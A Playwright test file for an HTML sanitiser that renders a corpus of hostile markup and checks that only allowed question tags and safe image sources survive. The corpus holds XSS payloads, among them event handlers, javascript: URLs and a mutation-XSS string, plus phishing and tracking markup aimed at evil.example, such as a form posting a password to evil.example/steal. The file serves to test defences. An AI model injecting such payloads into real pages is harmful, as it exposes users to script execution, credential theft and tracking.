// The sanitiser over script, phishing and tracking markup, rendered live in Chromium: nothing
// runs, nothing is sent, and only question markup is left.
import { expect, test } from './fixtures';
import { SanitizerPage } from './pages/sanitizer_page';

/**
 * The one data: picture that must survive. The checks below compare against this exact string, so
 * it has to come through unchanged.
 */
const PNG =
  'data:image/png;base64,iVBORw0KGgoAAAANSUhEUgAAAAEAAAABCAQAAAC1HAwCAAAAC0lEQVR42mNkYAAAAAYAAjCB0C8AAAAASUVORK5CYII=';
/**
 * Also an image in a data: address, but one that must not be kept: it differs from PNG and starts
 * with a scheme, so the source check would fail on it.
 */
const SVG =
  'data:image/svg+xml;base64,PHN2ZyB4bWxucz0iaHR0cDovL3d3dy53My5vcmcvMjAwMC9zdmciIG9ubG9hZD0id2luZG93LnB3bmVkPTEiLz4=';

/**
 * Pairs of a name and its markup; the name becomes the failure message. The first nine each set
 * pwned to a different number, so a value found at the end points to the case that ran.
 */
const corpus: [string, string][] = [
  ['an image error handler', '<img src="x" onerror="window.pwned=1">'],
  ['an svg load handler', '<svg onload="window.pwned=2"><circle r="1"/></svg>'],
  ['a script element', '<script>window.pwned=3</script>'],
  ['a frame with a script address', '<iframe src="javascript:parent.pwned=4"></iframe>'],
  ['a script link', '<a href="javascript:window.pwned=5">tap</a>'],
  [
    'markup that mutates when parsed again',
    '<math><mtext><table><mglyph><style><img src=x onerror="window.pwned=6">',
  ],
  ['a toggle handler', '<details open ontoggle="window.pwned=7"><summary>s</summary></details>'],
  ['a focus handler', '<input autofocus onfocus="window.pwned=8">'],
  ['a media source handler', '<video><source onerror="window.pwned=9"></video>'],
  [
    'a sign-in form posting elsewhere',
    '<form action="https://evil.example/steal" method="post"><input name="email"><input type="password" name="p"><button>Sign in</button></form>',
  ],
  [
    'a style element importing CSS',
    '<style>@import url(https://evil.example/a.css); body { display: none }</style>',
  ],
  [
    'a style attribute covering the app',
    '<div style="position:fixed;inset:0;background:url(https://evil.example/p.png)">x</div>',
  ],
  ['a stylesheet link', '<link rel="stylesheet" href="https://evil.example/x.css">'],
  ['a class of the app', '<p class="ion-page">over</p>'],
  ['a tracking pixel', '<img src="https://evil.example/pixel.gif">'],
  ['a protocol-relative image', '<img src="//evil.example/x.png">'],
  ['an image behind user-info', '<img src="https://storage.qvntest.example@evil.example/x.png">'],
  ['a source set', `<img srcset="https://evil.example/a.png 1x" src="${PNG}">`],
  ['an inline vector picture', `<img src="${SVG}">`],
  ['a table background', '<table background="https://evil.example/bg.png"><tr><td>1</td></tr></table>'],
  [
    'a plugin object',
    '<object data="https://evil.example/x.swf"></object><embed src="https://evil.example/e">',
  ],
  ['a base address', '<base href="https://evil.example/"><img src="a.png">'],
  ['a refresh', '<meta http-equiv="refresh" content="0;url=https://evil.example">'],
];

/**
 * A list of what may remain, not of what is forbidden: a tag nobody thought of fails the test
 * until it is added here.
 */
const QUESTION_TAGS = new Set([
  ...['b', 'strong', 'i', 'em', 'u', 's', 'strike', 'sub', 'sup', 'small', 'big', 'mark', 'code', 'pre'],
  ...['p', 'div', 'span', 'br', 'hr', 'blockquote', 'h1', 'h2', 'h3', 'h4', 'h5', 'h6'],
  ...['ul', 'ol', 'li', 'dl', 'dt', 'dd'],
  ...['table', 'caption', 'colgroup', 'col', 'thead', 'tbody', 'tfoot', 'tr', 'th', 'td', 'tex', 'img'],
]);

test('markup that scripts, phishes or tracks is made harmless', async ({ page }) => {
  const harness = new SanitizerPage(page);
  await harness.goto();
  for (const [name, html] of corpus) {
    const r = await harness.render(html);
    expect(
      r.tags.filter((t) => !QUESTION_TAGS.has(t)),
      name,
    ).toEqual([]);
    // These are attribute names, not values. The "on" prefix covers every event handler, so new
    // handlers need no entry of their own.
    expect(
      r.attributes.filter(
        (a) => a.startsWith('on') || ['style', 'srcset', 'href', 'action', 'class', 'background'].includes(a),
      ),
      name,
    ).toEqual([]);
    for (const src of r.imageSources)
      expect(src === PNG || !/^[a-z]+:|^\/\//i.test(src), `${name}: ${src}`).toBe(true);
  }
  // Asked once after the loop, since all cases are rendered in the same page: a handler that fires
  // late, during a later case, is still noticed.
  expect(await harness.pwned()).toBeNull();
  expect(harness.outsideRequests).toEqual([]);
});

test('question markup is kept', async ({ page }) => {
  const harness = new SanitizerPage(page);
  await harness.goto();
  // Built from the harness's own storage address. In the user-info case above, a storage name
  // stands before the "@", but the host is what follows it.
  const storageImage = `${await harness.storageBase()}/qvn-test/images/sign.png`;
  const html =
    '<p><b>Stop</b> <i>means</i> <u>stop</u><sub>1</sub><sup>2</sup><br></p>' +
    '<ol start="2"><li>one</li></ol><ul><li>two</li></ul>' +
    '<table><tbody><tr><th colspan="2">h</th></tr><tr><td rowspan="1">c</td></tr></tbody></table>' +
    `<tex>\\frac{1}{2}</tex><img src="${storageImage}" alt="A stop sign"><img src="${PNG}" alt="inline">`;
  const r = await harness.render(html);
  // The comparison is exact, so the markup above is written the way a browser serialises it:
  // double quotes, a plain <br> and an explicit tbody. Any attribute dropped or reordered fails
  // here.
  expect(r.html).toBe(html);
  expect(r.imageSources).toEqual([storageImage, PNG]);
  // The storage host is ours: the picture is asked for (and refused here, offline).
  expect(harness.outsideRequests).toEqual([storageImage]);
});
